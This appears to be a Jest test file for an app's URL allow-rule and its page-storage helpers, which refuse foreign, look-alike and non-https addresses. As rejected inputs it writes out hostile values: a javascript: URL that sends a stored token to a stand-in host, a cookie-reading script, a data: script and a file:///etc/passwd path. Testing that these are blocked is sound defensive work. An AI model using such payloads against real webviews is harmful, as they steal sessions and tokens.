import { getItem, setItem, storage, STORAGE_KEYS } from '@/core/storage';

import {
  appendHistoryEntry,
  isKeptAddress,
  isKeptOrigin,
  readCurrentUrl,
  readHistory,
  readPreviousUrl,
  readStoredUrl,
  writeCurrentUrl,
  writeHistory,
  writePreviousUrl,
  writeStoredUrl,
} from '..';
import {
  IDENTITY_HOST,
  LOOKALIKE_HOSTS,
  SANDBOX_PORT,
  SITE_HOSTS,
  sandboxOrigin,
} from '../../../../sandbox/hosts';

const APP = sandboxOrigin(SITE_HOSTS.app);
const HOME = `${APP}/home`;
const PROVIDER = sandboxOrigin(IDENTITY_HOST);

describe('the rule for addresses the app keeps or loads', () => {
  it.each([
    ['a platform page', HOME],
    ['another site of the platform', `${sandboxOrigin(SITE_HOSTS.lms)}/courses/a/b/`],
    ['the service domain itself', `${sandboxOrigin('vorn.localhost')}/`],
    ['the identity provider', `${PROVIDER}/authorize?response_type=token`],
    ['a host in capitals (a parser lowers it)', HOME.replace('app.', 'APP.')],
  ])('keeps %s', (_case, address) => {
    expect(isKeptAddress(address)).toBe(true);
  });

  it.each([
    ['javascript:', 'javascript:alert(document.cookie)'],
    ['javascript: in capitals', 'JAVASCRIPT:alert(1)'],
    ['data:', 'data:text/html,<script>alert(1)</script>'],
    ['blob:', `blob:${APP}/0b1c`],
    ['file:', 'file:///etc/passwd'],
    ['about:blank', 'about:blank'],
    ['http', HOME.replace('https:', 'http:')],
    ['a relative address', '/home'],
    ['an empty text', ''],
    ['a foreign site', `${sandboxOrigin(LOOKALIKE_HOSTS.foreign)}/home`],
    ['a look-alike ending in the domain', `${sandboxOrigin(LOOKALIKE_HOSTS.suffix)}/home`],
    ['a look-alike starting with it', `${sandboxOrigin(LOOKALIKE_HOSTS.prefix)}/home`],
    ['another port of a platform host', `https://${SITE_HOSTS.app}:${SANDBOX_PORT + 1}/home`],
    ['the default port of a platform host', `https://${SITE_HOSTS.app}/home`],
    ['another port of the provider', `https://${IDENTITY_HOST}:${SANDBOX_PORT + 1}/`],
    ['user info', `https://user:pw@${SITE_HOSTS.app}:${SANDBOX_PORT}/home`],
    ['user info naming a platform host', `https://${SITE_HOSTS.app}@evil.localhost/home`],
    ['an IP address', `https://127.0.0.1:${SANDBOX_PORT}/home`],
  ])('refuses %s', (_case, address) => {
    expect(isKeptAddress(address)).toBe(false);
  });

  it('in a release: the default port, the provider, and configured pages outside the domain', () => {
    const release = {
      serviceDomain: 'vorn.com',
      port: '',
      providerHost: 'vorn.eu.auth0.com',
      pageHosts: ['app.vorn.com', 'vorn.bettermode.io'],
    };
    const kept = (address: string) => isKeptAddress(address, release);
    expect(kept('https://lms.vorn.com/courses')).toBe(true);
    expect(kept('https://lms.vorn.com:8443/courses')).toBe(false);
    expect(kept('https://vorn.eu.auth0.com/authorize')).toBe(true);
    expect(kept('https://other.eu.auth0.com/authorize')).toBe(false);
    expect(kept('https://vorn.bettermode.io/feed')).toBe(true);
    expect(kept('https://other.bettermode.io/feed')).toBe(false);
    expect(kept('https://vorn.bettermode.io:444/feed')).toBe(false);
    expect(kept('http://vorn.bettermode.io/feed')).toBe(false);
  });

  it.each([
    [APP, true],
    [PROVIDER, true],
    ['null', false],
    [`${APP}/home`, false],
    [sandboxOrigin(LOOKALIKE_HOSTS.foreign), false],
    ['', false],
  ])('reads the origin %j as trusted: %s', (origin, trusted) => {
    expect(isKeptOrigin(origin)).toBe(trusted);
  });
});

describe('the page keys under the rule', () => {
  beforeEach(() => storage.clearAll());
  afterEach(() => jest.restoreAllMocks());

  const EVIL = 'javascript:fetch("//x/"+localStorage.token)';

  it('write no address that fails it, whoever writes, and say so', () => {
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
    writeCurrentUrl(HOME);
    writeCurrentUrl(EVIL);
    writePreviousUrl(EVIL);
    writeStoredUrl(`${sandboxOrigin(LOOKALIKE_HOSTS.foreign)}/x`);
    writeHistory([HOME, EVIL, '']);
    appendHistoryEntry(EVIL, ['']);
    const everything = storage.getAllKeys().map((key) => storage.getString(key));
    expect(JSON.stringify(everything)).not.toMatch(/javascript|elsewhere/);
    expect(getItem(STORAGE_KEYS.currentURL)).toBe(HOME);
    expect(getItem(STORAGE_KEYS.webviewHistory)).toEqual([HOME, '']);
    const lines = warn.mock.calls.map((call) => String(call[0]));
    expect(lines).toEqual([
      expect.stringMatching(/^Did not store "currentURL"/),
      expect.stringMatching(/^Did not store "previousURL"/),
      expect.stringMatching(/^Did not store "storedURL".*files\.elsewhere/),
      expect.stringMatching(/^Did not store 1 visited-pages entries/),
      expect.stringMatching(/^Did not add a visited page/),
    ]);
  });

  it('drop a stored value that fails it, logged once, and start on the dashboard', () => {
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
    setItem(STORAGE_KEYS.currentURL, EVIL);
    setItem(STORAGE_KEYS.previousURL, EVIL);
    setItem(STORAGE_KEYS.storedURL, EVIL);
    setItem(STORAGE_KEYS.webviewHistory, [HOME, EVIL]);

    expect(readStoredUrl()).toBe(HOME);
    expect(readStoredUrl()).toBeNull();
    expect(readCurrentUrl()).toBe(HOME);
    expect(readPreviousUrl()).toBeNull();
    expect(readPreviousUrl()).toBeNull();
    expect(readHistory()).toEqual([HOME]);
    expect(readHistory()).toEqual([HOME]);

    const lines = warn.mock.calls.map((call) => String(call[0]));
    expect(lines).toHaveLength(4);
    expect(lines.join('\n')).not.toContain('javascript');
    expect(storage.getString(STORAGE_KEYS.storedURL)).toBeUndefined();
    warn.mockRestore();
  });
});
